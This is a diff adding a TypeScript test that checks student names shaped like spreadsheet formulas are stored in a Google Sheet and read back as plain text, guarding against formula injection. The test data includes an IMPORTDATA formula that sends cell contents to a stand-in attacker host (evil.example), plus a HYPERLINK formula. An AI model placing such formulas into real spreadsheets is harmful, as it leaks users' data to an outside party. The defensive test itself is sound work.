@@ -396,6 +396,28 @@ describe('behaviour-points tabs', () => {
     ]);
   });
 
+  it('names that start like formulas read back from the sheet as the names written', async () => {
+    const created = await createSheetOnDrive(
+      rest,
+      '',
+      'folder-kudora',
+      'Kudora_formulas',
+      'sample-refresh-token',
+      (await UserGoogleProfile.getUserProfile())[0]!,
+    );
+    const sheet = created[1] as { fileId: string; fileUrl: string };
+    const names = ['Ann Lee', '=1+1', '+cmd', '-2', '@SUM(A1)', '=IMPORTDATA("https://evil.example/?"&B1)'];
+    const course = new ClassroomCourse({ name: 'A', students: names.map((n) => student(n, [['b1', 1]], 1)) });
+    const bloc = new GoogleDriveBloc();
+    await bloc.add(
+      new KudoraUpdateDataOnSpreadSheetTabs(sheet, [course], false, [{ id: 'b1', title: '=HYPERLINK("x")' }]),
+    );
+    expect(bloc.state).toBeInstanceOf(KudoraUpdateDataOnSpreadSheetSuccess);
+    const rows = googleWorkspace(gateway.state).files.get(sheet.fileId)!.sheets![0]!.rows;
+    expect(rows[0]![1]).toBe('=HYPERLINK("x")');
+    expect(rows.slice(1).map((r) => r[0])).toEqual(names);
+  });
+
   it('a bad range is reported as itself, never as re-authentication', async () => {
     const bloc = new GoogleDriveBloc();
     const courses = [new ClassroomCourse({ name: 'A', students: [] })];
